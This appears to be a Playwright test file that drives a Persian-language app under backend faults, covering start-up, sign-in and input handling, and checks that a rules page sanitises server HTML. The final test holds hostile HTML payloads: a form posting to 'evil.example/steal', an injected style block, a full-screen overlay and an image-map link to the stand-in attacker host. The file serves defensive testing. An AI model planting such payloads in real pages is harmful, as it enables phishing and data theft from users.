/*
 * Drives the app in a browser while its backend gives refused, late or incomplete answers, and
 * checks what start-up, sign-in and the rules page make of them. A test arms its fault or
 * configuration through `request` before the page makes the call it is meant for, then asserts on
 * the screen and, where it matters, on the stored token and the requests sent. The sign-in tests
 * share one road: toLogin ends on the login screen, where sendNumber can take over and end on the
 * code screen. Elements are found by their Persian texts, so a changed wording breaks the
 * locators.
 */
import type { Page } from '@playwright/test';
import {
  cityApiOf,
  dashboard,
  expect,
  readStored,
  SEED_TOKEN,
  sentRequests,
  setConfig,
  setFault,
  shot,
  smsCode,
  storeValue,
  test,
} from './support';

const loginSubtitle = 'جهت ورود به برنامه لطفا شماره همراه خود را وارد کنید.';
/**
 * The pattern is unanchored, so the band is still found when the server's own message stands in
 * the button next to the fixed text.
 */
const serverBand = (page: Page) => page.getByRole('button', { name: /خطا در ارتباط،مجددا تلاش کنید/ });
const processingError = 'خطا در پردازش اطلاعات';

/** From a fresh start through the introduction and the city choice to the login screen. */
async function toLogin(page: Page) {
  await page.goto('/');
  await page.getByRole('button', { name: 'بعدی' }).click();
  await page.getByRole('button', { name: 'بعدی' }).click();
  await page.getByRole('button', { name: 'ورود به برنامه' }).click();
  await page.getByRole('button', { name: 'تهران' }).click();
  await page.getByRole('button', { name: 'بعدی' }).click();
  await expect(page.getByText(loginSubtitle)).toBeVisible();
}

/**
 * Needs the login screen, as toLogin leaves it. It returns once the countdown label shows, so a
 * test in which the code screen must not open cannot use it and repeats the first three steps
 * itself.
 */
async function sendNumber(page: Page, mobile: string) {
  await page.getByLabel('شماره موبایل').fill(mobile);
  await page.getByRole('checkbox').check();
  await page.getByRole('button', { name: 'ارسال کد' }).click();
  await expect(page.getByText('زمان باقی مانده')).toBeVisible();
}

const pin = (page: Page) => page.getByRole('textbox', { name: 'کد احراز هویت' });

/** A paste as the browser delivers it, with the text on the clipboard event. */
async function paste(page: Page, selector: string, text: string) {
  // The callback runs inside the page and cannot see this function's variables, so the text is
  // handed over as an argument.
  await page.locator(selector).evaluate((element, pasted) => {
    const data = new DataTransfer();
    data.setData('text/plain', pasted);
    // A paste event made by script inserts no text by itself: the field fills only if the app's
    // own handler reads the clipboard data. Bubbling lets a handler on a parent element see it
    // too.
    element.dispatchEvent(
      new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }),
    );
  }, text);
}

test.describe('start-up under faults', () => {
  test('an update answer that is not a success shows the server band with its message; the retry goes on', async ({
    page,
    request,
  }) => {
    await setConfig(request, { status: false, message: 'سرور در حال به روز رسانی است' });
    await page.goto('/');
    await expect(serverBand(page)).toContainText('سرور در حال به روز رسانی است');
    await shot(page, 'splash-update-refused');
    // The refusal is a setting, not a one-time fault, so it has to be lifted before the tap or the
    // retry would be refused again.
    await setConfig(request, { status: true });
    await serverBand(page).click();
    await expect(page.getByText('کیف پول شخصی', { exact: true })).toBeVisible();
  });

  test('a session check answered 503 keeps the user signed in behind the server band; the retry signs in', async ({
    page,
    request,
  }) => {
    await page.goto('/');
    await storeValue(page, 'baseurl', cityApiOf(page));
    await storeValue(page, 'userToken', SEED_TOKEN);
    // Armed after the first load and for one answer: the check made by the reload gets the 503,
    // and the one made by the retry goes through.
    await setFault(request, { path: 'user/checklogin', kind: 'status', status: 503, times: 1 });
    await page.reload();
    await expect(serverBand(page)).toBeVisible();
    await shot(page, 'splash-session-check-failed');
    // Asked after the band is visible, because a count of zero would also hold on a page that has
    // not drawn anything yet.
    await expect(page.getByText(loginSubtitle)).toHaveCount(0);
    // A 503 says nothing about whether the token is valid, so it must still be stored for the
    // retry to use.
    expect(await readStored(page, 'userToken')).toBe(SEED_TOKEN);
    await serverBand(page).click();
    await expect(dashboard(page)).toBeVisible();
  });

  test('a stored token without a stored city goes to the city choice and is sent nowhere', async ({
    page,
    request,
  }) => {
    await page.goto('/');
    await storeValue(page, 'userToken', SEED_TOKEN);
    await storeValue(page, 'baseurl', '');
    await page.reload();
    await expect(page.getByText('انتخاب شهر')).toBeVisible();
    // Read once the city choice is on screen, when the start has run its course; an empty list
    // taken earlier would prove little.
    const sent = await sentRequests(request);
    expect(sent.filter((r) => r.bearer)).toEqual([]);
    expect(sent.filter((r) => r.path.endsWith('user/checklogin'))).toEqual([]);
  });

  test('the forced-update dialog stays on a tap outside; back leaves the app', async ({ page, request }) => {
    await setConfig(request, { version: '2', update_required: true });
    // The clock has to be in place before the page loads, so that the timers the app sets are ones
    // runFor can drive.
    await page.clock.install();
    await page.goto('/');
    const message = page.getByText('جهت ادامه استفاده از اپلیکیشن باید نرم افزار را بروزرسانی کنید');
    await expect(message).toBeVisible();
    await page.mouse.click(10, 10);
    // Longer than a dialog takes to fade out and leave.
    await page.clock.runFor(400);
    await expect(message).toBeVisible();
    await page.goBack();
    // Leaving is read from a mark on the html element. The dialog must still be up afterwards,
    // which shows that back did not just dismiss it.
    await expect(page.locator('html')).toHaveAttribute('data-app-exit', '1');
    await expect(message).toBeVisible();
  });
});

test.describe('sign-in under hostile input', () => {
  test('a pasted number with blanks keeps all its digits; the code field takes the digits of a paste', async ({
    page,
    request,
  }) => {
    await toLogin(page);
    const field = page.getByLabel('شماره موبایل');
    await field.click();
    // insertText delivers the whole string in one input event, as a paste does. The string has 13
    // characters for 11 digits: cutting it to 11 before dropping the blanks would leave "0912 000
    // 00", only 9 digits.
    await page.keyboard.insertText('0912 000 0001');
    await expect(field).toHaveValue('09120000001');
    await field.fill('');
    await field.click();
    // Persian digits with hyphens must come out as the same Latin digits, since the field's value
    // is compared as text.
    await page.keyboard.insertText('۰۹۱۲-۰۰۰-۰۰۰۱');
    await expect(field).toHaveValue('09120000001');
    // The done action only ends the editing: the one number sent is the button's.
    await field.press('Enter');
    await page.getByRole('checkbox').check();
    await page.getByRole('button', { name: 'ارسال کد' }).click();
    await expect(page.getByText('زمان باقی مانده')).toBeVisible();
    expect(await sentRequests(request, 'user/checkmobile')).toHaveLength(1);
    const code = await smsCode(request, '09120000001');
    // The code is the only run of digits in the message, which also has words and a line break
    // around it. No button is tapped after the paste: a complete code sends itself.
    await paste(page, '[data-input-otp]', `کد ورود شما: ${code}\nتولوین`);
    await expect(dashboard(page)).toBeVisible();
    const [login] = await sentRequests(request, 'user/login');
    expect(login.form?.code).toBe(code);
  });

  test('a wrong code, then four taps and Enter, send one code check; the right code still goes in', async ({
    page,
    request,
  }) => {
    await toLogin(page);
    await sendNumber(page, '09131112233');
    const code = await smsCode(request, '09131112233');
    // The wrong code must differ from the real one whatever that is: a real code of 1111 gives
    // 2222, any other gives 1111.
    const wrong = code === '1111' ? '2222' : '1111';
    // Four seconds keep the first check unanswered while the taps and Enter below arrive; with a
    // quick answer they would not meet a busy button.
    await setFault(request, { path: 'user/checkcode', kind: 'slow', ms: 4000, times: 1 });
    await pin(page).pressSequentially(wrong);
    // While that check is on its way: four taps on the button and Enter.
    const busy = page.locator('button:has([role="progressbar"])');
    await expect(busy).toBeVisible();
    // `force` skips Playwright's wait for a button that can be clicked, which could otherwise hold
    // the taps back until the check is over.
    for (let i = 0; i < 4; i++) await busy.click({ force: true });
    await pin(page).press('Enter');
    await expect(page.getByText('کد وارد شده صحیح نیست').first()).toBeVisible();
    // The line above waits for the message to appear at all; this one makes sure that the extra
    // taps did not stack up a second copy.
    await expect(page.getByText('کد وارد شده صحیح نیست')).toHaveCount(1);
    expect(await sentRequests(request, 'user/checkcode')).toHaveLength(1);
    // Two digits deleted: a partial code is not sent.
    await pin(page).press('Backspace');
    await pin(page).press('Backspace');
    await page.getByRole('button', { name: 'تایید' }).click();
    await pin(page).press('Enter');
    expect(await sentRequests(request, 'user/checkcode')).toHaveLength(1);
    // Two of the four wrong digits are already gone, so two more deletions empty the field before
    // the right code is typed.
    for (let i = 0; i < 2; i++) await pin(page).press('Backspace');
    await pin(page).pressSequentially(code);
    await expect(page.getByText('انتخاب نوع کاربری:')).toBeVisible();
    const checks = await sentRequests(request, 'user/checkcode');
    // Compares content and order, so a check sent for the partial code would show up here even if
    // it had left late.
    expect(checks.map((r) => r.form?.code)).toEqual([wrong, code]);
  });

  test('a login answered as a success without a token fails on the code screen with the generic message', async ({
    page,
    request,
  }) => {
    await toLogin(page);
    await sendNumber(page, '09120000001');
    // The HTTP status and the `status` field both report success, so the absent token is the one
    // thing that can make this login fail.
    await setFault(request, {
      path: 'user/login',
      kind: 'status',
      status: 200,
      times: 1,
      body: { status: true, message: 'ورود با موفقیت انجام شد' },
    });
    await pin(page).pressSequentially(await smsCode(request, '09120000001'));
    await expect(page.getByText(processingError)).toBeVisible();
    await expect(page.getByText('زمان باقی مانده')).toBeVisible();
    expect(await readStored(page, 'userToken')).toBeNull();
    // The same code, sent again by the button, now signs in.
    await page.getByRole('button', { name: 'تایید' }).click();
    await expect(dashboard(page)).toBeVisible();
  });

  test('a mobile check without a verification token stays on the login screen with the generic message', async ({
    page,
    request,
  }) => {
    await toLogin(page);
    await setFault(request, {
      path: 'user/checkmobile',
      kind: 'status',
      status: 200,
      times: 1,
      body: { status: true, message: 'کد تایید برای شما ارسال شد', register: 1 },
    });
    await page.getByLabel('شماره موبایل').fill('09120000001');
    await page.getByRole('checkbox').check();
    await page.getByRole('button', { name: 'ارسال کد' }).click();
    await expect(page.getByText(processingError)).toBeVisible();
    // Checked after the error is visible: by then the answer has been handled, and the code screen
    // would have opened if it was going to.
    await expect(page.getByText('زمان باقی مانده')).toHaveCount(0);
  });
});

test('the rules page keeps server HTML in its box: no forms, no styles, no fixed blocks, links open outside', async ({
  page,
  request,
}) => {
  const hostile = [
    '<style>body { background: rgb(255, 0, 0) !important } header { display: none }</style>',
    '<p>متن قوانین</p>',
    '<form action="https://evil.example/steal" method="get"><input name="q" value="x"><button>ارسال فرم</button></form>',
    '<div id="cover" style="position: fixed; inset: 0; z-index: 9999; background: black; color: white">پوشش</div>',
    '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="40" height="40" alt="نقشه">',
    '<map name="m"><area id="spot" shape="rect" coords="0,0,40,40" href="https://evil.example/area"></map>',
  ].join('');
  // Set before the app starts, so the answer is in place whenever the app asks for the rules.
  await setFault(request, {
    path: 'rules',
    kind: 'status',
    status: 200,
    body: { status: true, message: '', post: [{ rules: hostile }] },
  });
  await toLogin(page);
  await page.getByRole('button', { name: 'قوانین و مقررات' }).click();
  await expect(page.getByText('متن قوانین')).toBeVisible();
  // Taken with the rules open, to prove at the end that the tap on the area did not navigate this
  // window.
  const appUrl = page.url();
  await expect(page.locator('.tv-html form, .tv-html input, .tv-html style')).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'ارسال فرم' })).toHaveCount(0);
  await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
  // The text of the block may stay; what must go is its fixed position, which would let it cover
  // the whole screen.
  await expect(page.getByText('پوشش')).not.toHaveCSS('position', 'fixed');
  // Nothing of the HTML lies over the app bar.
  const overBar = await page.evaluate(() => Boolean(document.elementFromPoint(180, 30)?.closest('.tv-html')));
  expect(overBar).toBe(false);
  await shot(page, 'rules-hostile-light');
  // A tap on the area opens its address outside the app; the app's window stays where it is.
  await page.context().route('https://evil.example/**', (route) => route.fulfill({ body: 'outside' }));
  // The wait starts before the click and is awaited after it; started later, it could miss a popup
  // that opens at once.
  const popup = page.waitForEvent('popup');
  await page.locator('.tv-html area').dispatchEvent('click');
  expect((await popup).url()).toBe('https://evil.example/area');
  expect(page.url()).toBe(appUrl);
  await expect(page.getByText('متن قوانین')).toBeVisible();
});
